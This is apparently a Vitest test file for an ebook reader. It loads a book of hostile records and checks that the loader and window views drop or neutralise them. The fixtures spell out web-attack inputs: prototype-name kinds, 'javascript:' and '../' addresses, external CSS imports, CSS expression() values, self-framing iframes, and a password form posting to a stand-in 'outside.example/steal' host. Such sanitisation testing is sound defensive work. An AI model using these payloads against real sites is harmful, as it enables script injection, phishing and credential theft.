/*
 * Feeds one book, whose single page mixes four good records with a table of odd ones, through the
 * loader into a new store for each test. The table drives the checks: a row with "skipped" must be
 * gone after the load and named in the log, a row without it must be kept, and a row with "body"
 * is also drawn as a window body and inspected. Only the book's source and the canvas are
 * replaced. Each test awaits loadedStore first, because the page is read from the store and not
 * from the raw records.
 */
import { act, fireEvent, render } from "@testing-library/react";
import { Provider } from "react-redux";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { ActivityWindowContent } from "../activities";
import { configureStore } from "../state/store";
import { WindowManagerContext, type FloatingWindowOptions } from "../windows";
import { FRAME_ALLOW } from "../base/addresses";
import { clearLog, logEntries } from "../base/logger";
import { PartBoundary } from "../base/PartBoundary";
import type { Activity, Ebook } from "../data/records";
import { changeLanguage } from "../i18n";
import { pageNoChange } from "../state/pages";
import { setScalePageScl } from "../state/toolbar";
import { selectCurrentPage, selectInteractiveObjects } from "../state/selectors";
import { activity } from "../state/testBook";
import { loadEmbeddedBooks } from "./embeddedBookLoader";
import { PageView } from "./PageView";

// Hostile book records through the real loader (with the real file lookups),
// the store, the page view and the window bodies: each is either left out at
// load with a logged message, or shown harmlessly; the rest of the book works.

const book = vi.hoisted(() => ({ data: [] as unknown[] }));
// Vitest lifts vi.mock above the imports, so the records sit in a vi.hoisted object that already
// exists by then. Spreading the original module keeps BOOK_ID and the file lookups real.
vi.mock(import("../data/bookFolder"), async (original) => ({
  ...(await original()),
  // Reads book.data when called, so the loader gets what beforeEach assigned last.
  lookupBookData: async () => book.data,
}));
vi.mock("../canvas", () => ({ PageCanvas: () => <canvas data-testid="page-canvas" /> }));

const PAGE_ID = 7691;
/**
 * Makes an absolute address on the test document's own origin, so the checks for the reader's own
 * page meet full addresses as well as relative ones.
 */
const own = (path: string) => new URL(path, document.baseURI).href;

interface Row {
  label: string;
  record: Activity;
  /** Left out at load, with a logged message naming it. */
  skipped?: string;
  /** What its window body must (not) hold. */
  body?: (body: HTMLElement) => void;
}

/**
 * Builds a body check from selectors. The selector is also passed as the message, so a failure
 * tells which element was still there.
 */
const noneOf = (...selectors: string[]) => (body: HTMLElement) => {
  for (const selector of selectors) expect(body.querySelector(selector), selector).toBeNull();
};

/**
 * Ids count up while ROWS is being built: "valueOf" gets 100, "hasOwnProperty" 101 and so on.
 * Starting at 100 keeps them apart from the ids 1 to 4 of GOOD, which matters because the tests
 * find records by id.
 */
let nextId = 100;
const record = (kind: string, content: string, extra: Partial<Activity> = {}) => activity(nextId++, kind, content, extra);

/**
 * The prototype names are here because a plain object lookup such as table["valueOf"] finds an
 * inherited member and would take the kind for a known one. In the expected messages the doubled
 * backslash stands for one real backslash before each quote, as the logged text has it. For a file
 * name the message only has to contain the name.
 */
const ROWS: Row[] = [
  ...["valueOf", "hasOwnProperty", "__proto__", "toLocaleString", "constructor", "isPrototypeOf"].map((kind) => ({
    label: `the prototype name ${kind} as kind`,
    record: record(kind, "x"),
    skipped: `unknown kind \\"${kind}\\"`,
  })),
  { label: "an unknown kind", record: record("hologram", "x"), skipped: 'unknown kind \\"hologram\\"' },
  { label: "a part whose content is no JSON", record: record("zoomPagePart", "{"), skipped: "zoomPagePart content does not parse" },
  { label: "an answer area that is no list", record: record("questionShowable", '{"type":"Rect"}'), skipped: "questionShowable content does not parse" },
  ...[
    ["a script address", "javascript:alert(1)"],
    ["an address without a scheme", "//outside.example/a.jpg"],
    ["a path out of the folder", "../index.html"],
    ["a name the folder lacks", "missing.jpg"],
  ].flatMap(([what, name]) => [
    { label: `an image naming ${what}`, record: record("image", name), skipped: name },
    { label: `an audio naming ${what}`, record: record("audio", name), skipped: name },
  ]),
  {
    label: "a note with style sheets",
    record: record(
      "text",
      '<p>Read me</p><style>@import url(https://outside.example/a.css); body{filter:blur(5px)} .wb-close{display:none}</style><link rel="stylesheet" href="https://outside.example/b.css">',
    ),
    // A style element in a note would act on the whole document, not just the note, so it must go
    // while the text beside it stays.
    body: (body) => {
      noneOf("style", "link")(body);
      expect(body).toHaveTextContent("Read me");
    },
  },
  {
    label: "a note with a form and a password field",
    record: record(
      "text",
      '<p>Sign in</p><form action="https://outside.example/steal"><input type="password" name="pw"></form><input type="password"><button formaction="https://outside.example/steal" form="f">Go</button>',
    ),
    body: noneOf("form", "input[type=password]", "[formaction]", "[form]"),
  },
  {
    label: "a note with loading style values",
    record: record(
      "answer",
      '<p style="background:url(https://outside.example/t.png)">a</p><p style="width:expression(alert(1))">b</p><p style="color:red">c</p>',
    ),
    // Three paragraphs come in with a style attribute. Those with url() and expression() must lose
    // it, which leaves one, the red one.
    body: (body) => {
      expect(body.querySelectorAll("[style]")).toHaveLength(1);
      expect(body.querySelector<HTMLElement>("[style]")!.style.color).toBe("red");
    },
  },
  {
    label: "an embed framing the reader's own page with data-given permissions",
    record: record(
      "h5p",
      `<iframe src="${own("/index.html")}" width="400" height="300"></iframe><iframe src="#/library"></iframe><iframe src="https://h5p.example/e/1" allow="camera; microphone" width="400" height="300"></iframe>`,
    ),
    // Of three frames only the outside one may stay: the first names the reader by its full
    // address, the second by a bare hash that resolves to the current page. The "camera;
    // microphone" given in the data must be replaced by FRAME_ALLOW.
    body: (body) => {
      const frames = [...body.querySelectorAll("iframe")];
      expect(frames.map((frame) => frame.getAttribute("src"))).toEqual(["https://h5p.example/e/1"]);
      expect(frames[0].getAttribute("allow")).toBe(FRAME_ALLOW);
    },
  },
  ...["/index.html", "#/library", "../", own("/#/library")].map((address) => ({
    label: `a link to the reader's own ${address}`,
    record: record("link", address),
    body: noneOf("iframe"),
  })),
  { label: "a video of the reader's own page", record: record("video", own("/index.html")), body: noneOf("iframe", "video") },
  // Fields of the wrong type: shown as well as they can be, never failing.
  ...([
    ["a style that is no text", { style: 5 }],
    ["a title that is an object", { description: { html: "<b>x</b>" } }],
    ["a position that is an object", { left: { x: 1 }, top: [2] }],
    ["a size that is no number", { width: "wide", height: null }],
  ] as const).map(([label, extra]) => ({
    label,
    record: record("text", "<p>odd</p>", extra as unknown as Partial<Activity>),
    // Only the text is required here; how the odd field itself is shown is left open.
    body: (body: HTMLElement) => expect(body).toHaveTextContent("odd"),
  })),
];

/**
 * These come first in the page's buttons, so the load test can expect the kept ids to begin with
 * 1, 2, 3, 4.
 */
const GOOD = [
  activity(1, "text", "<p>A <b>good</b> note</p><ul><li>one</li></ul>"),
  activity(2, "link", "https://example.test/page"),
  activity(3, "image", "cover.jpg"),
  activity(4, "words", "lava, ash"),
];

/**
 * The id must be the folder's, because the loader opens the book only then; with another id it
 * would still return true but open no page. The icon and the thumbnail are hostile too, while the
 * page's path is a good one that has to survive.
 */
function hostileBook(): Ebook {
  return {
    id: 769,
    name: "Hostile",
    first_image_props: { "0": 1300, "1": 1655 },
    toc: JSON.stringify({ units: [] }),
    icon: "//outside.example/cover.jpg",
    ebook_pages: [
      {
        id: PAGE_ID,
        page_number: 1,
        path: "356a192b7913b04c54574d18c28d46e6395428ab.jpg",
        thumbnail: "../1_thumbnail.jpg",
        ebook_id: 769,
        buttons: [...GOOD, ...ROWS.map((row) => row.record)],
      },
    ],
  };
}

// The log is cleared so that the messages searched belong to this test's load alone.
beforeEach(() => {
  changeLanguage("en");
  clearLog();
  vi.spyOn(console, "warn").mockImplementation(() => {});
  book.data = [hostileBook()];
});
afterEach(() => vi.restoreAllMocks());

/**
 * The order matters: the book must be open before its page 1 is chosen and scaled. The loader
 * catches its own errors and returns false, so the check for true is what reveals a failed load.
 * 1300 and 1655 repeat the values in first_image_props.
 */
async function loadedStore() {
  const store = configureStore();
  expect(await store.dispatch(loadEmbeddedBooks())).toBe(true);
  store.dispatch(pageNoChange(1));
  store.dispatch(setScalePageScl(0.5, 1, 1, 1300, 900, 1300, 1655, 1300, 1655));
  return store;
}

describe("a book of hostile records", () => {
  it("loads: every hostile record is left out with a logged message, or kept; the cover and thumbnail go", async () => {
    const store = await loadedStore();
    const [page] = selectCurrentPage(store.getState());
    const kept = page.buttons!.map((button) => button.id);
    const warnings = logEntries().map((entry) => entry.message);
    for (const row of ROWS) {
      if (row.skipped) {
        expect(kept, row.label).not.toContain(row.record.id);
        expect(warnings.some((text) => text.includes(row.skipped!)), row.label).toBe(true);
      } else {
        expect(kept, row.label).toContain(row.record.id);
      }
    }
    expect(kept.slice(0, GOOD.length)).toEqual([1, 2, 3, 4]);
    const library = store.getState().login.library;
    expect(Array.isArray(library) && library[0].icon).toBe("");
    expect(page.thumbnail).toBeNull();
    expect(page.path).toMatch(/356a192b/);
    const counts = selectInteractiveObjects(store.getState())[0]!;
    // The listed kinds are those of GOOD and of the kept rows. Audio is absent because both good
    // and kept records have none, so a left-out record that was still counted would show up here.
    expect(Object.keys(counts).every((kind) => ["text", "answer", "link", "image", "words", "h5p", "video"].includes(kind))).toBe(true);
  });

  // The window manager is a stub that only collects the options it is given, so this test proves
  // which windows are asked for, and in what order, without drawing them. Buttons of kind "words"
  // must be on the page but are not clicked, and so are filtered out of the expected ids as well.
  it("shows every kept button on the page, none failing, and each opens its window", async () => {
    vi.spyOn(console, "error").mockImplementation(() => {});
    const store = await loadedStore();
    const opened: FloatingWindowOptions<Activity>[] = [];
    const view = render(
      <Provider store={store}>
        <WindowManagerContext.Provider
          value={{ openActivityWindow: ((options: FloatingWindowOptions<Activity>) => void opened.push(options)) as never, closeAllIfOpen: () => {}, openWindows: [] }}
        >
          <PageView data={selectCurrentPage(store.getState())[0]} pageNumber={1} />
        </WindowManagerContext.Provider>
      </Provider>,
    );
    const [page] = selectCurrentPage(store.getState());
    for (const button of page.buttons!) {
      const element = view.container.querySelector<HTMLElement>(`[data-activity-id="${String(button.id)}"]`);
      expect(element, String(button.id)).not.toBeNull();
      if (button.button_type !== "words") act(() => fireEvent.click(element!));
    }
    expect(view.container.querySelector(".part-failure")).toBeNull();
    expect(opened.map((options) => options.itemId?.id)).toEqual(page.buttons!.filter((b) => b.button_type !== "words").map((b) => b.id));
  });

  // The record is taken from the store by id, not from the row, so the window body gets what the
  // loader made of it. The boundary can hide a drawing error, hence the look for .part-failure
  // before the row's own check.
  it.each(ROWS.filter((row) => row.body))("$label shows harmlessly in its window", async (row) => {
    const store = await loadedStore();
    const shown = selectCurrentPage(store.getState())[0].buttons!.find((button) => button.id === row.record.id)!;
    const view = render(
      <PartBoundary name="window body">
        <ActivityWindowContent data={shown} />
      </PartBoundary>,
    );
    expect(view.container.querySelector(".part-failure")).toBeNull();
    row.body!(view.container);
  });

  // Guards against checks that are too strict: an outside link must still be framed, although the
  // reader's own addresses are not. Each bodyOf call renders into its own container, so the three
  // queries cannot meet each other's elements.
  it("the good records still work: the note shows, the link frames its page, the image is the folder's file", async () => {
    const store = await loadedStore();
    const buttons = selectCurrentPage(store.getState())[0].buttons!;
    const bodyOf = (id: number) => render(<ActivityWindowContent data={buttons.find((b) => b.id === id)!} />).container;
    expect(bodyOf(1).querySelector(".modal-inner-text li")).toHaveTextContent("one");
    expect(bodyOf(2).querySelector("iframe")).toHaveAttribute("src", "https://example.test/page");
    expect(bodyOf(3).querySelector("img")!.getAttribute("src")).toMatch(/cover/);
  });
});
